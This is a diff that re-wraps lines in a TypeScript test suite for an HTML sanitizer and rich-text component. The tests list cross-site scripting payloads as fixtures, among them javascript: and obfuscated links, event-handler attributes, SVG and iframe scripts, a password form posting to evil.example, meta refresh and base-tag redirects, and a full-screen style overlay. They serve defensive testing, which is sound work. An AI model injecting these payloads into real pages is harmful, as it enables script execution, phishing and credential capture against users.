@@ -11,12 +11,33 @@ function dangers(root: Element): string[] {
   const found: string[] = []
   for (const el of [root, ...root.querySelectorAll('*')]) {
     const tag = el.tagName.toLowerCase()
-    if (['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'style', 'link', 'svg', 'math', 'base', 'meta'].includes(tag))
+    if (
+      [
+        'script',
+        'iframe',
+        'frame',
+        'object',
+        'embed',
+        'form',
+        'input',
+        'button',
+        'style',
+        'link',
+        'svg',
+        'math',
+        'base',
+        'meta',
+      ].includes(tag)
+    )
       found.push(`<${tag}>`)
     for (const a of el.getAttributeNames()) {
       const v = el.getAttribute(a) ?? ''
       if (a.startsWith('on')) found.push(`${tag}[${a}]`)
-      if (['href', 'src', 'action', 'formaction', 'xlink:href'].includes(a) && !/^https?:\/\//i.test(v) && !/^data:image\/(png|jpe?g|gif|webp);/i.test(v))
+      if (
+        ['href', 'src', 'action', 'formaction', 'xlink:href'].includes(a) &&
+        !/^https?:\/\//i.test(v) &&
+        !/^data:image\/(png|jpe?g|gif|webp);/i.test(v)
+      )
         found.push(`${tag}[${a}=${v}]`)
       if (a === 'style' && /url\(|expression|position/i.test(v)) found.push(`${tag}[style=${v}]`)
       if (a === 'target') found.push(`${tag}[target]`)
@@ -31,17 +52,37 @@ const HOSTILE: [string, string, string][] = [
   ['onerror', '<img src="x" onerror="window.__pwned=1"><b>图片</b>', '图片'],
   ['onclick and onload', '<div onclick="alert(1)" onload="alert(2)">点击</div>', '点击'],
   ['javascript: link', '<a href="javascript:alert(1)">打开</a>', '打开'],
-  ['obfuscated javascript: link', '<a href=" JaVaScRiPt:alert(1)">打开</a><a href="java&#x09;script:alert(1)">再开</a>', '再开'],
+  [
+    'obfuscated javascript: link',
+    '<a href=" JaVaScRiPt:alert(1)">打开</a><a href="java&#x09;script:alert(1)">再开</a>',
+    '再开',
+  ],
   ['data: link', '<a href="data:text/html,<script>alert(1)</script>">数据</a>', '数据'],
-  ['relative link (would navigate the app)', '<a href="/pages/login/login">登录</a><a href="#top">顶部</a>', '登录'],
-  ['svg with script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>图</text></a></svg>说明', '说明'],
+  [
+    'relative link (would navigate the app)',
+    '<a href="/pages/login/login">登录</a><a href="#top">顶部</a>',
+    '登录',
+  ],
+  [
+    'svg with script',
+    '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>图</text></a></svg>说明',
+    '说明',
+  ],
   ['svg onload', '<svg onload="alert(1)"></svg><i>斜体</i>', '斜体'],
   ['iframe', '<iframe src="https://evil.example/"></iframe><p>正文</p>', '正文'],
   ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>正文', '正文'],
-  ['form', '<form action="https://evil.example/"><input name="pw"><button>提交</button></form><p>表单后</p>', '表单后'],
+  [
+    'form',
+    '<form action="https://evil.example/"><input name="pw"><button>提交</button></form><p>表单后</p>',
+    '表单后',
+  ],
   ['button formaction', '<button formaction="javascript:alert(1)">按钮</button>文字', '文字'],
   ['style sheet', '<style>body{display:none}</style><p>样式</p>', '样式'],
-  ['style attribute overlay', '<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:url(https://evil.example/x.png)">覆盖</p>', '覆盖'],
+  [
+    'style attribute overlay',
+    '<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:url(https://evil.example/x.png)">覆盖</p>',
+    '覆盖',
+  ],
   ['css expression', '<p style="color: expression(alert(1))">表达式</p>', '表达式'],
   ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">刷新', '刷新'],
   ['base tag', '<base href="https://evil.example/"><a href="https://ok.example/">链接</a>', '链接'],
@@ -65,7 +106,17 @@ describe('sanitizeHtml', () => {
       '<a href="https://example.com/notice">详情</a>'
     const root = document.createElement('div')
     root.innerHTML = sanitizeHtml(body)
-    for (const sel of ['h3', 'b', 'i', 'u', 'br', 'ul li', 'table td', 'img[src="https://cdn.example/a.png"]', 'a[href="https://example.com/notice"]'])
+    for (const sel of [
+      'h3',
+      'b',
+      'i',
+      'u',
+      'br',
+      'ul li',
+      'table td',
+      'img[src="https://cdn.example/a.png"]',
+      'a[href="https://example.com/notice"]',
+    ])
       expect(root.querySelector(sel), sel).not.toBeNull()
     expect(root.querySelector('span')?.getAttribute('style')).toBe('color: #f5222d; font-weight: bold')
   })
@@ -92,7 +143,9 @@ describe('RichText', () => {
 
   it('opens an http(s) link through the platform and never navigates the app', async () => {
     const before = window.location.href
-    const { w, fake } = await mounted('<p><a href="https://example.com/a">外链</a> <a href="javascript:alert(1)">坏链</a> <a href="/x">站内</a></p>')
+    const { w, fake } = await mounted(
+      '<p><a href="https://example.com/a">外链</a> <a href="javascript:alert(1)">坏链</a> <a href="/x">站内</a></p>',
+    )
     const links = w.findAll('a')
     for (const a of links) {
       const ev = new MouseEvent('click', { bubbles: true, cancelable: true })
